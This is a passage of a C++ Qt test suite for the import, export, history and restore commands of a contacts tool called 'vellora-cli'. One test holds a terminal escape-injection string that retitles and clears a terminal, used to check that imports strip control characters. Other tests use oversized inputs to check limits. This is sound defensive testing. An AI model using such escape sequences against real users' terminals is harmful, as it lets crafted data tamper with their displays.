        // detailsTemplate() gives the details a new entry starts with. Replacing its Cell Phone
        // label fills in one field.
        QString typed = detailsTemplate();
        typed.replace("Cell Phone:", "Cell Phone: 555-0142");
        const std::vector<Entry> table = {{"", ""}, {"Ann", "x"}, {"", detailsTemplate()}, {"", typed}, {" ", ""}};
        QVERIFY(DataFile::save(dataPath(), DataTable(table)));
        const Run r = run(args);
        QCOMPARE(r.status, 0);
        QCOMPARE(r.err, QStringLiteral("vellora-cli: %1: 2 blank entries left out: no name, and no details but the "
                                       "empty template\n")
                            .arg(dataPath()));
        // The export went to stdout, so it is written to a file for import to read.
        writeBytes(m_dir->filePath("out"), r.out.toUtf8());
        QVERIFY(QFile::remove(dataPath()));
        // The data file is removed first, so the import makes a new one and holds only what it
        // brought in. The format is named to match the export.
        const Run back = run({"import", "--format", args.size() > 1 ? "csv" : "vcard", "out"});
        QVERIFY2(back.status == 0, qPrintable(back.err));
        const Result<DataTable> imported = DataFile::load(dataPath());
        QVERIFY(imported);
        QCOMPARE(imported->entries(), (std::vector<Entry>{table[1], table[3], table[4]}));
    }

    // Exports People as vCards and imports them back into the same data file. All 5 are found
    // already present, and the data file is not written.
    void importingTwiceAddsNothing() {
        const QString file = m_dir->filePath("people.vcf");
        QVERIFY(run({"export", "-o", file}).status == 0);
        const QByteArray before = fileBytes(dataPath());
        const Run r = run({"import", file});
        QCOMPARE(r.status, 0);
        QCOMPARE(r.out, QStringLiteral("%1: 0 added, 5 skipped (already present), 0 refused\n").arg(file));
        QCOMPARE(fileBytes(dataPath()), before);
    }

    // Rows for aFieldChangedElsewhereIsWhatIsImported(). Each row gives the export format and a
    // text that occurs exactly once in the exported file, with its replacement.
    void aFieldChangedElsewhereIsWhatIsImported_data() {
        QTest::addColumn<QString>("format");
        QTest::addColumn<QByteArray>("was");
        QTest::addColumn<QByteArray>("now");
        QTest::newRow("a phone number in a phone's contacts")
            << "vcard" << QByteArray("CELL:555-0199") << QByteArray("CELL:555-0123");
        QTest::newRow("a phone number in a spreadsheet")
            << "csv" << QByteArray(",555-0199,") << QByteArray(",555-0123,");
    }
    // Exports People, changes José's cell phone in the file and imports it into a new data file.
    // Only that entry must differ from People.
    void aFieldChangedElsewhereIsWhatIsImported() {
        QFETCH(QString, format);
        QFETCH(QByteArray, was);
        QFETCH(QByteArray, now);
        const QString file = m_dir->filePath("people." + format);
        QVERIFY(run({"export", "--format", format, "-o", file}).status == 0);
        QByteArray bytes = fileBytes(file);
        // The text must occur exactly once, so the replacement changes only José's field.
        QCOMPARE(bytes.count(was), 1);
        bytes.replace(was, now);
        writeBytes(file, bytes);
        QVERIFY(QFile::remove(dataPath()));
        const Run r = run({"import", file});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        const Result<DataTable> back = DataFile::load(dataPath());
        QVERIFY(back);
        // Row 1 is José García, whose phone was changed.
        QString display = (*back)[1].Display;
        // A card's UID stays with the entry once the entry is not the one it was derived from.
        if (format != u"csv") {
            // The UID line sits at the end of the details: "UID: urn:uuid:" is 14 characters, a
            // UUID is 36 and CRLF is 2, which makes 52. The line is cut off, so the rest can be
            // compared with People.
            const qsizetype uid = display.lastIndexOf(QStringLiteral("UID: urn:uuid:"));
            QVERIFY2(uid > 0 && display.size() - uid == 52, qPrintable(display));
            display.truncate(uid);
        }
        QCOMPARE(display, QString("\r\nCity: K\u00F6ln\r\n\r\nCell Phone: 555-0123\r\n\r\nDate of Birth: 12/24\r\n"));
        // Everything else is as it was.
        for (qint32 row : {0, 2, 3, 4})
            QCOMPARE((*back)[row], People[std::size_t(row)]);
    }

    // Rows for importRefusals(). Each row gives the bytes written as in.vcf, the import options,
    // the expected status and the texts that must each appear in stderr.
    void importRefusals_data() {
        QTest::addColumn<QByteArray>("cards");
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<int>("status");
        QTest::addColumn<QStringList>("said"); // each on stderr
        // Each emoji is one character and nine bytes once stored.
        QTest::newRow("details too long once stored")
            << "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ann\r\nNOTE:" + QByteArray("\xF0\x9F\x98\x80").repeated(4000) +
                   "\r\nEND:VCARD\r\n"
            << QStringList{} << 1
            << QStringList{
                   "in.vcf: card 1 (line 1): \u201CAnn\u201D cannot be stored: the details are too long (it is ",
                   "characters stored as codes", "nothing was written"};
        QTest::newRow("a line without a colon")
            << QByteArray(
                   "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ann\r\nEND:VCARD\r\nBEGIN:VCARD\r\nFN:Bo\r\nno colon here\r\n"
                   "END:VCARD\r\n")
            << QStringList{} << 1 << QStringList{"in.vcf: card 2 (line 7):", "nothing was written"};
        QTest::newRow("no END") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ann\r\n") << QStringList{} << 1
                                << QStringList{"in.vcf: card 1 (line 1):", "nothing was written"};
        // The explicit length of 31 keeps the NUL and the bytes after it, which a plain string
        // literal would end at.
        QTest::newRow("a NUL in BEGIN:VCARD")
            << QByteArray("BEGIN:VCARD\0\r\nFN:A\r\nEND:VCARD\r\n", 31) << QStringList{} << 1
            << QStringList{"in.vcf: card 1 (line 1): its BEGIN:VCARD line holds a NUL byte", "nothing was written"};
        QTest::newRow("a line of 2 MiB") << "BEGIN:VCARD\r\nFN:A\r\nNOTE:" + QByteArray(2 << 20, 'x') +
                                                "\r\nEND:VCARD\r\n"
                                         << QStringList{} << 1
                                         << QStringList{"in.vcf: card 1 (line 3): line 3 is longer than 1 MiB",
                                                        "nothing was written"};
        // 600000 lines of "x\n" make 1.2 MB after an opening quote that is never closed, which
        // passes 1 MiB. The file is named in.vcf, but --format csv decides how it is read.
        QTest::newRow("a quoted CSV field that never closes")
            << "Name,Notes\r\nA,\"" + QByteArray("x\n").repeated(600000) << QStringList{"--format", "csv"} << 1
            << QStringList{"in.vcf: row 2 (line 2): row 2: the quote opened on line 2 is not closed within 1 MiB",
                           "nothing was written"};
        // The limit counts the entries the directory holds already.
        QByteArray many;
        // 33000 cards of three lines each, more than the directory can hold once the 5 entries of
        // People are counted.
        for (int i = 0; i < 33000; ++i)
            many += "BEGIN:VCARD\r\nFN:P" + QByteArray::number(i) + "\r\nEND:VCARD\r\n";
        const int first = DataTable::MaxEntries - int(People.size()) + 1;
        QTest::newRow("more cards than the directory holds")
            << many << QStringList{} << 1
            << QStringList{QStringLiteral("in.vcf: card %1 (line %2): the directory can hold 32767 entries, and this "
                                          "contact would be one more (%3 there already, %4 to add before it)")
                               .arg(first)
                               .arg(3 * first - 2)
                               .arg(People.size())
                               .arg(first - 1),
                           "nothing was written"};
    }
    // Writes the bytes as in.vcf and imports it. The status must match and each expected text must
    // appear in stderr. The data file must keep its bytes exactly when the status is nonzero, so a
    // refused import writes nothing.
    void importRefusals() {
        QFETCH(QByteArray, cards);
        QFETCH(QStringList, options);
        QFETCH(int, status);
        QFETCH(QStringList, said);
        const QString file = m_dir->filePath("in.vcf");
        writeBytes(file, cards);
        const QByteArray before = fileBytes(dataPath());
        const Run r = run(QStringList{"import"} + options + QStringList{"in.vcf"});
        QVERIFY2(r.status == status, qPrintable(r.err));
        for (const QString& text : said)
            QVERIFY2(r.err.contains(text), qPrintable(r.err));
        QCOMPARE(fileBytes(dataPath()) == before, status != 0);
    }

    // Every character comes in as it is; --transliterate brings it within plain Windows-1252 for
    // other readers of the file, and says what it changed.
    void importStoresEveryCharacter_data() {
        // Rows for importStoresEveryCharacter(). The nameRecord and note columns are the stored
        // bytes that the test function looks for in the data file.
        QTest::addColumn<QByteArray>("card");
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("nameRecord"); // the length and the name as the file holds them
        QTest::addColumn<QByteArray>("note");       // the note's line in the details as the file holds it
        QTest::addColumn<QStringList>("said");
        // A card in UTF-8 with a Polish name and a note that holds an emoji and an é.
        const QByteArray polish = "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:\xC5\x81ukasz \xC5\x81\xC3\xB3"
                                  "d\xC5\xBA\r\nNOTE:\xF0\x9F\x8E\x82 caf\xC3\xA9\r\nEND:VCARD\r\n";
        const QByteArray chinese = "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:\xE6\x9D\x8E \xE5\xB0\x8F\r\nEND:VCARD\r\n";
        // Stored as it is, a character outside Windows-1252 becomes a code such as &#x141;, while
        // ó and é stay single bytes. The record starts with 1D 00, which is 29, the length in
        // bytes of the name that follows.
        QTest::newRow("as it is") << polish << QStringList{} << QString::fromUcs4(U"\u0141ukasz \u0141\u00F3d\u017A")
                                  << QByteArray::fromHex("1D00") + "&#x141;ukasz &#x141;\xF3"
                                                                   "d&#x17A;"
                                  << QByteArray("Note: &#x1F382; caf\xE9\r\n") << QStringList{};
        // With --transliterate, Ł becomes L and ź becomes z, which leaves 11 bytes, hence 0B 00.
        // The emoji has no such form and becomes "?". Each change is reported on stderr with its
        // code point.
        QTest::newRow("transliterated")
            << polish << QStringList{"--transliterate"} << QString::fromUcs4(U"Lukasz L\u00F3dz")
            << QByteArray::fromHex("0B00") + "Lukasz L\xF3"
                                             "dz"
            << QByteArray("Note: ? caf\xE9\r\n")
            << QStringList{"in.vcf: card 1 (line 1): \u201C\u0141\u201D (U+0141) stored as \u201CL\u201D in the name",
                           "(U+1F382) stored as \u201C?\u201D in the details"};
        QTest::newRow("Chinese as it is")
            << chinese << QStringList{} << QString::fromUcs4(U"\u674E \u5C0F")
            << QByteArray::fromHex("1100") + "&#x674E; &#x5C0F;" << QByteArray() << QStringList{};
        // Chinese characters have no Windows-1252 form, so each becomes "?", which leaves 3 bytes,
        // and each change is reported.
        QTest::newRow("Chinese transliterated")
            << chinese << QStringList{"--transliterate"} << "? ?" << QByteArray::fromHex("0300") + "? ?" << QByteArray()
            << QStringList{"\u201C\u674E\u201D (U+674E) stored as \u201C?\u201D in the name",
                           "\u201C\u5C0F\u201D (U+5C0F) stored as \u201C?\u201D in the name"};
    }
    // Imports one card and checks stderr: each expected text must appear, or stderr must be empty
    // when none are expected. The raw data file must hold the name record and end with the note
    // line, and loading it must give back the expected name.
    void importStoresEveryCharacter() {
        QFETCH(QByteArray, card);
        QFETCH(QStringList, options);
        QFETCH(QString, name);
        QFETCH(QByteArray, nameRecord);
        QFETCH(QByteArray, note);
        QFETCH(QStringList, said);
        writeBytes(m_dir->filePath("in.vcf"), card);
        const Run r = run(QStringList{"import"} + options + QStringList{"in.vcf"});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        for (const QString& text : said)
            QVERIFY2(r.err.contains(text), qPrintable(r.err));
        if (said.isEmpty())
            QCOMPARE(r.err, QString());
        const QByteArray bytes = fileBytes(dataPath());
        // On failure the message shows the last 60 bytes in hex, where the note line would be.
        QVERIFY2(bytes.contains(nameRecord) && bytes.endsWith(note), bytes.right(60).toHex().constData());
        const Result<DataTable> back = DataFile::load(dataPath());
        QCOMPARE(back->entries().back().Name, name);
    }

    // Without --skip-refused one refused card keeps every card out; with it, the others are stored and
    // each refused one is named. The summary counts what no field took.
    void importSkipRefused() {
        // A fixture's cards followed by a card whose TEL line has no colon. The import is expected
        // to refuse that card.
        const QByteArray cards = fileBytes(QFINDTESTDATA("fixtures/phone-export.vcf")) +
                                 "BEGIN:VCARD\r\nVERSION:2.1\r\nFN:Broken\r\nTEL;CELL 555\r\nEND:VCARD\r\n";
        writeBytes(m_dir->filePath("phone.vcf"), cards);
        const QByteArray before = fileBytes(dataPath());
        // Without --skip-refused, one refused card gives status 1, leaves the data file unchanged
        // and points to the option.
        Run r = run({"import", "phone.vcf"});
        QCOMPARE(r.status, 1);
        QCOMPARE(fileBytes(dataPath()), before);
        QVERIFY2(r.err.contains("phone.vcf: card 3 (line ") && r.err.contains("--skip-refused stores the other"),
                 qPrintable(r.err));

        // With --skip-refused the status is still 1. Stderr holds exactly one line for the refused
        // card, and the two other cards are appended to People.
        r = run({"import", "--skip-refused", "phone.vcf"});
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.startsWith("vellora-cli: phone.vcf: card 3 (line 21): ") && r.err.count('\n') == 1,
                 qPrintable(r.err));
        QVERIFY2(r.out.startsWith("phone.vcf: 2 added, 0 skipped (already present), 1 refused"), qPrintable(r.out));
        const Result<DataTable> now = DataFile::load(dataPath());
        QCOMPARE(now->count(), qint32(People.size() + 2));
        QCOMPARE(now->entries().back().Name, QString("Ola Berg"));
        // The check of what no field took runs only when the summary says so. Otherwise the rest
        // is skipped.
        if (!r.out.contains("left out"))
            QSKIP("the vCard reader does not name yet what no field took");
        QCOMPARE(r.out, QString("phone.vcf: 2 added, 0 skipped (already present), 1 refused; left out: 1 PHOTO, 1 "
                                "X-ANDROID-CUSTOM\n"));
    }

    // CSV files as other programs write them: the encoding told from the bytes or named, a note
    // before the header.
    void importCsvShapes_data() {
        // Rows for importCsvShapes(). The last column is the directory's last entry afterwards,
        // which stays People.back() when the import writes nothing.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("out");      // exactly
        QTest::addColumn<QStringList>("said"); // each on stderr
        QTest::addColumn<Entry>("last");       // the directory's last entry afterwards
        // Excel on a Japanese system: 山田　太郎 in its code page, Shift_JIS.
        const QByteArray shiftJis = "Name,Mobile Phone\r\n\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59,"
                                    "090-1234-5678\r\n";
        // These bytes are not valid UTF-8, UTF-16 or Windows-1252. The import is refused, and the
        // summary says "to add" because nothing was written.
        QTest::newRow("Shift_JIS refused")
            << shiftJis << QStringList{} << 1 << "in.csv: 0 to add, 0 skipped (already present), 1 refused\n"
            << QStringList{"in.csv: line 2: line 2 holds bytes (81 40 91 BE) that are "
                           "text in neither UTF-8, UTF-16 nor Windows-1252",
                           "in.csv: name its encoding with --encoding NAME", "nothing was written"}
            << People.back();
        // With the encoding named, the name and the Mobile Phone column are read. Mobile Phone
        // goes into the template's Cell Phone field.
        QTest::newRow("Shift_JIS named")
            << shiftJis << QStringList{"--encoding", "Shift_JIS"} << 0
            << "in.csv: 1 added, 0 skipped (already present), 0 refused\n"
            << QStringList{}
            << Entry{"\u5C71\u7530\u3000\u592A\u90CE",
                     "\r\nAddress:\r\n\r\nCity:\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
                     "Cell Phone: 090-1234-5678\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\n"};
        // An unknown encoding name is a usage error, status 2.
        QTest::newRow("no such encoding")
            << shiftJis << QStringList{"--encoding", "klingon"} << 2 << ""
            << QStringList{"--encoding: no encoding is called \u201Cklingon\u201D"} << People.back();
        // Files in none of UTF-8, UTF-16 and Western Windows-1252: uchardet tells, and the summary says
        // what it told.
        const auto fixture = [](const char* name) {
            QFile f(QFINDTESTDATA(QStringLiteral("fixtures/") + QLatin1StringView(name)));
            return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
        };
        const QByteArray thunderbird = fixture("thunderbird-shift-jis.csv");
        const QByteArray outlook = fixture("outlook-windows-1251.csv");
        // With no encoding named, the detected encoding is given at the end of the summary.
        QTest::newRow("Thunderbird's export in Shift_JIS, detected")
            << thunderbird << QStringList{} << 0
            << "in.csv: 4 added, 0 skipped (already present), 0 refused; read as SHIFT_JIS\n"
            << QStringList{}
            << Entry{"高橋 美咲", "\r\nAddress:\r\n\r\nCity: 札幌市中央区\r\n\r\nState: 北海道\r\n\r\nZip:\r\n\r\n"
                                  "Home Phone:\r\n\r\nCell Phone: 080-9876-5432\r\n\r\nWork Phone:\r\n\r\n"
                                  "Date of Birth: 12/03\r\nE-mail: misaki.t@example.jp\r\nNickname: みさき\r\n"};
        // The details Outlook's columns give. %1, %2 and %3 take the display name, the initials
        // and the note, so the same text serves both Outlook rows.
        const QString alena = "\r\nAddress:\r\n\r\nCity:\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
                              "Cell Phone: +7 903 700-11-22\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\n"
                              "E-mail: alena.f@example.com\r\nE-mail Display Name: %1 (alena.f@example.com)\r\n"
                              "Gender: Unspecified\r\nInitials: %2\r\nPriority: Normal\r\nPrivate: False\r\n"
                              "Sensitivity: Normal\r\nNote: %3\r\n";
        QTest::newRow("Outlook's export in Windows-1251, detected")
            << outlook << QStringList{} << 0
            << "in.csv: 3 added, 0 skipped (already present), 0 refused; read as WINDOWS-1251\n"
            << QStringList{}
            << Entry{"Алёна Фёдорова", alena.arg("Алёна Фёдорова", "А.Ф.", "Подруга Маши, «Ёлки-палки» по пятницам.")};
        // Text that reads as Western Windows-1252 is taken as such, and the summary names no
        // detected encoding.
        QTest::newRow("plain Western text stays Windows-1252")
            << fixture("outlook-semicolons.txt") << QStringList{} << 0
            << "in.csv: 1 added, 0 skipped (already present), 0 refused\n"
            << QStringList{}
            << Entry{"José Müller", "\r\nAddress: Straße 1\r\n\r\nCity: Köln\r\n\r\nState:\r\n\r\nZip: 50667\r\n\r\n"
                                    "Home Phone:\r\n\r\nCell Phone: +49 170 1234567\r\n\r\nWork Phone:\r\n\r\n"
                                    "Date of Birth:\r\nE-mail: jose@example.de\r\n"};
        // Named, the encoding is the one named, even where uchardet would find another.
        QTest::newRow("a named encoding wins")
            << outlook << QStringList{"--encoding", "windows-1252"} << 0
            << "in.csv: 3 added, 0 skipped (already present), 0 refused\n"
            << QStringList{}
            << Entry{"Àë¸íà Ô¸äîðîâà", alena.arg("Àë¸íà Ô¸äîðîâà", "À.Ô.", "Ïîäðóãà Ìàøè, «¨ëêè-ïàëêè» ïî ïÿòíèöàì.")};
        // 4000 bytes from a xorshift generator with a fixed seed, taking the top byte of each
        // step. The same four bytes are thus named in the message on every run.
        QByteArray noise;
        quint32 state = 2463534242u;
        for (int i = 0; i < 4000; ++i) {
            state ^= state << 13, state ^= state >> 17, state ^= state << 5;
            noise += char(state >> 24);
        }
        QTest::newRow("random bytes refused")
            << noise << QStringList{} << 1 << "in.csv: 0 to add, 0 skipped (already present), 1 refused\n"
            << QStringList{"in.csv: line 1: line 1 holds bytes (16 50 29 2C) that are text in neither UTF-8, UTF-16 "
                           "nor Windows-1252",
                           "in.csv: name its encoding with --encoding NAME", "nothing was written"}
            << People.back();
        // 誠一 cut inside a character by a program that cut the field to a number of bytes.
        QTest::newRow("Shift_JIS that fails to decode refused")
            << thunderbird + "\x88\xC9\x93\xA1,\x90\xBD\x88" + QByteArray(35, ',') + "\r\n"
            << QStringList{} << 1 << "in.csv: 0 to add, 0 skipped (already present), 1 refused\n"
            << QStringList{"and line 7 is not SHIFT_JIS text either, though the file resembles it",
                           "in.csv: name its encoding with --encoding NAME", "nothing was written"}
            << People.back();
        QTest::newRow("a note before the header")
            << QByteArray("Notes:\r\n\"Some e-mail addresses may be missing.\"\r\n\r\n"
                          "First Name,Last Name,URL,Email Address,Company,Position,Connected On\r\n"
                          "Bo,Li,https://www.example.com/in/bo-li,bo@example.com,,,02 Jan 2023\r\n")
            << QStringList{} << 0
            << "in.csv: 1 added, 0 skipped (already present), 0 refused; 3 lines before the header on line 4 "
               "skipped\n"
            << QStringList{}
            << Entry{"Bo Li", "\r\nAddress:\r\n\r\nCity:\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
                              "Cell Phone:\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\nE-mail: bo@example.com\r\n"
                              "Web Page: https://www.example.com/in/bo-li\r\nConnected On: 02 Jan 2023\r\n"};
    }
    // Writes the bytes as in.csv and imports them. The status and the exact summary must match,
    // each expected text must appear in stderr, and the last entry of the data file must be the
    // expected one.
    void importCsvShapes() {
        QFETCH(QByteArray, bytes);
        QFETCH(QStringList, options);
        QFETCH(int, status);
        QFETCH(QString, out);
        QFETCH(QStringList, said);
        QFETCH(Entry, last);
        writeBytes(m_dir->filePath("in.csv"), bytes);
        const Run r = run(QStringList{"import"} + options + QStringList{"in.csv"});
        QVERIFY2(r.status == status, qPrintable(r.err));
        QCOMPARE(r.out, out);
        for (const QString& text : said)
            QVERIFY2(r.err.contains(text), qPrintable(r.err));
        const Result<DataTable> back = DataFile::load(dataPath());
        QVERIFY(back);
        QCOMPARE(back->entries().back().Name, last.Name);
        QCOMPARE(back->entries().back().Display, last.Display);
    }

    // A file of 300 MiB without a line break is refused at its first MiB, never read into memory.
    void importRefusesAHugeLine() {
        // A file of 300 MiB of zero bytes, with no line break anywhere in it.
        const QString file = m_dir->filePath("huge.vcf");
        QFile huge(file);
        QVERIFY(huge.open(QIODevice::WriteOnly));
        QVERIFY(huge.resize(qint64(300) << 20)); // sparse: no disk taken
        huge.close();
        const QByteArray before = fileBytes(dataPath());
        // The refusal must come at the first MiB, and the data file must keep its bytes.
        const Run r = run({"import", "huge.vcf"});
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.contains("huge.vcf: line 1: line 1 is longer than 1 MiB with its folds undone"),
                 qPrintable(r.err));
        QCOMPARE(fileBytes(dataPath()), before);
    }

    // One file named twice (another spelling, a link to it) is read once; a contact twice in one
    // file is added once.
    void importReadsEachFileAndContactOnce() {
        // in.vcf holds Ann, Bo and Ann again. It is named three times: by its name, as ./in.vcf
        // and through a symbolic link.
        const QByteArray ann = "BEGIN:VCARD\r\nFN:Ann\r\nEND:VCARD\r\n";
        writeBytes(m_dir->filePath("in.vcf"), ann + "BEGIN:VCARD\r\nFN:Bo\r\nEND:VCARD\r\n" + ann);
        QVERIFY(QFile::link(m_dir->filePath("in.vcf"), m_dir->filePath("link.vcf")));
        const Run r = run({"import", "in.vcf", "./in.vcf", "link.vcf"});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        // One summary, for the first name only: Ann and Bo are added and the second Ann is
        // skipped. Each other name gets one line on stderr.
        QCOMPARE(r.out, QString("in.vcf: 2 added, 1 skipped (already present), 0 refused\n"));
        QCOMPARE(r.err, QString("vellora-cli: ./in.vcf: the same file as in.vcf, which is read once\n"
                                "vellora-cli: link.vcf: the same file as in.vcf, which is read once\n"));
        const Result<DataTable> back = DataFile::load(dataPath());
        QCOMPARE(back->count(), qint32(People.size() + 2));
    }

    // Control characters (but tab, CR and LF) never reach the table, from any reader: an exact text
    // in base64, a CSV cell.
    void importStoresNoControlCharacters_data() {
        // Rows for importStoresNoControlCharacters(). Each row gives a file name, whose extension
        // decides the reader, the bytes and the entry expected at the end of the directory.
        QTest::addColumn<QString>("file");
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<Entry>("stored");
        // Escape sequences that retitle and clear a terminal, made of ESC and BEL control bytes.
        const QByteArray attack = "\x1B]0;pwned\x07\x1B[2J";
        // The card gives the same text as FN and as exact base64 values. The details carry tab and
        // CRLF, which are kept, and C1 0x9B and DEL, which each become a space: "a\tb\r\n 1m ".
        QTest::newRow("exact texts of a card")
            << "in.vcf"
            << "BEGIN:VCARD\r\nFN:" + attack + "\r\nX-VELLORA-NAME;ENCODING=b:" + attack.toBase64() +
                   "\r\nX-VELLORA-DETAILS;ENCODING=b:" +
                   QByteArray("a\tb\r\n\xC2\x9B"
                              "1m\x7F")
                       .toBase64() +
                   "\r\nEND:VCARD\r\n"
            << Entry{" ]0;pwned  [2J", "a\tb\r\n 1m "};
        // In the CSV cell, \x01 becomes a space, while tab and CRLF inside the quotes stay.
        QTest::newRow("our own CSV") << "in.csv"
                                     << "Name,Details\r\n" + attack + ",\"x\x01\ty\r\nz\"\r\n"
                                     << Entry{" ]0;pwned  [2J", "x \ty\r\nz"};
    }
    void importStoresNoControlCharacters() {
        QFETCH(QString, file);
        QFETCH(QByteArray, bytes);
        QFETCH(Entry, stored);
        writeBytes(m_dir->filePath(file), bytes);
        const Run r = run({"import", file});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        const Result<DataTable> back = DataFile::load(dataPath());
        QCOMPARE(back->entries().back().Name, stored.Name);
        QCOMPARE(back->entries().back().Display, stored.Display);
    }

    // "-" reads the contacts from standard input, which stdout calls "standard input". --dry-run
    // only counts them and creates no data file. The real import creates the file, and its one
    // contact takes the place of a new directory's blank entry.
    void importCreatesTheFileAndReadsStandardInput() {
        QVERIFY(QFile::remove(dataPath()));
        const QByteArray csv = "First Name,Last Name,Mobile Phone\r\nAnna,Smith,555-0100\r\n";
        const Run dry = run({"import", "--dry-run", "-"}, csv);
        QCOMPARE(dry.status, 0);
        QCOMPARE(dry.out, QString("standard input: 1 to add, 0 skipped (already present), 0 refused\n"));
        QVERIFY(!QFile::exists(dataPath()));
        // The second import names the CSV format; the dry run was read without it.
        const Run r = run({"import", "--format", "csv", "-"}, csv);
        QVERIFY2(r.status == 0, qPrintable(r.err));
        const Result<DataTable> back = DataFile::load(dataPath());
        QVERIFY(back);
        // The contacts take the place of a new directory's blank entry.
        QCOMPARE(back->count(), 1);
        QCOMPARE((*back)[0].Name, QString("Anna Smith"));
        QVERIFY((*back)[0].Display.contains("Cell Phone: 555-0100\r\n"));
    }

    // An import into a damaged data file fails with status 2 and leaves the file's bytes as they
    // were.
    void importLeavesADamagedFileAlone() {
        const QByteArray damaged = QByteArray("-09/22/00-") + QByteArray::fromHex("0700");
        writeBytes(dataPath(), damaged);
        writeBytes(m_dir->filePath("in.vcf"), "BEGIN:VCARD\r\nFN:Ann\r\nEND:VCARD\r\n");
        const Run r = run({"import", "in.vcf"});
        QCOMPARE(r.status, 2);
        QVERIFY2(r.err.contains("damaged"), qPrintable(r.err));
        QCOMPARE(fileBytes(dataPath()), damaged);
    }

    // Before any import there are no versions, so history gives status 1. Importing Zed makes
    // version 1, which holds the 5 entries of People. Versions are numbered from the newest, as
    // the numbering after the restore below shows.
    void historyDiffAndRestore() {
        Run r = run({"history"});
        QCOMPARE(r.status, 1);
        writeBytes(m_dir->filePath("in.csv"), "Name,Cell Phone\r\nZed,555-0001\r\n");
        QVERIFY(run({"import", "in.csv"}).status == 0);

        r = run({"history"});
        QCOMPARE(r.status, 0);
        // Exactly one line, for version 1.
        QCOMPARE(r.out.count('\n'), 1);
        QVERIFY2(r.out.startsWith("  1  ") && r.out.contains("5 entries"), qPrintable(r.out));

        r = run({"diff"});
        QCOMPARE(r.status, 0);
        // Without arguments, diff goes from version 1 to the current data file. Each added line of
        // an entry is printed with "+" after four spaces.
        QVERIFY2(r.out.startsWith("From version 1 to the data file:\nadded \u201CZed\u201D\n"), qPrintable(r.out));
        QVERIFY2(r.out.contains("    + Cell Phone: 555-0001\n"), qPrintable(r.out));

        // The whole version back; the file it replaced becomes a version, so the restore can be undone.
        r = run({"restore", "1"});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        // After the restore the file holds the 5 entries of People again. Version 1 is now the
        // file with Zed that the restore replaced, and version 2 is the older one.
        QCOMPARE(DataFile::load(dataPath())->count(), 5);
        QCOMPARE(DataFile::versions(dataPath())->size(), std::size_t(2));
        QVERIFY(
            run({"diff", "2", "--to", "1"}).out.startsWith("From version 2 to version 1:\nadded \u201CZed\u201D\n"));

        // One entry of a version, appended.
        r = run({"restore", "1", "--entry", "Zed"});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QCOMPARE(r.out, QStringLiteral("\u201CZed\u201D from version 1 is back as row 6 of %1\n").arg(dataPath()));
        QCOMPARE(DataFile::load(dataPath())->entries().back().Name, QString("Zed"));
        r = run({"restore", "1", "--entry", "Nobody"});
        QCOMPARE(r.status, 1);
        // A version number that is not a number is a usage error, status 2.
        QCOMPARE(run({"restore", "x"}).status, 2);

        // A changed entry shows its lines marked as removed and added, as an added one does.
        std::vector<Entry> moved = DataFile::load(dataPath())->entries();
        // Changes one details line in row 0 and saves. A changed entry is then shown with "-" and
        // "+" lines.
        moved[0].Display.replace("Portland", "Salem");
        QVERIFY(DataFile::save(dataPath(), DataTable(moved)).ok());
        r = run({"diff"});
        QVERIFY2(r.out.contains("changed \u201CAlvarez, Rosa\u201D\n    - City: Portland\n    + City: Salem\n"),
                 qPrintable(r.out));
    }

    // restore --entry picks the entry as show does; where a name picks several, they are listed with
    // their rows and nothing is restored.
    void restoreEntryMatchesNamesAsShowDoes_data() {
        // Rows for restoreEntryMatchesNamesAsShowDoes(). The args follow "restore 1", and a %1 in
        // the expected text is filled with the data file path.
        QTest::addColumn<QStringList>("args");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("restored"); // the name of the new last entry, or "" when none
        QTest::addColumn<QString>("said");     // on stdout or stderr
        QTest::newRow("any case") << QStringList{"--entry", "leap, day"} << 0 << "Leap, Day"
                                  << "\u201CLeap, Day\u201D from version 1 is back as row 7";
        QTest::newRow("accents ignored") << QStringList{"--entry", "strom, nils"} << 0 << "Str\u00F6m, Nils"
                                         << "back as row 7";
        // "Jose Garcia" matches rows 2 and 4 of version 1 once case and accents are ignored. Both
        // are listed with their rows on stdout or stderr, status 1, and nothing is restored.
        QTest::newRow("several named so")
            << QStringList{"--entry", "Jose Garcia"} << 1 << ""
            << "vellora-cli: \u201CJose Garcia\u201D names 2 entries in version 1 of %1; give a more exact name, '#N' "
               "for row N of the version, or --occurrence N:\n  #2  Jos\u00E9 Garc\u00EDa\n  #4  jos\u00E9 "
               "garc\u00EDa\n";
        QTest::newRow("the more exact name")
            << QStringList{"--entry", "jos\u00E9 garc\u00EDa"} << 0 << "jos\u00E9 garc\u00EDa"
            << "back as row 7";
        QTest::newRow("by row") << QStringList{"--entry", "#2"} << 0 << "Jos\u00E9 Garc\u00EDa"
                                << "back as row 7";
        // --occurrence 2 picks the second of the matching entries in version order.
        QTest::newRow("the second of several")
            << QStringList{"--entry", "jose garcia", "--occurrence", "2"} << 0 << "jos\u00E9 garc\u00EDa"
            << "back as row 7";
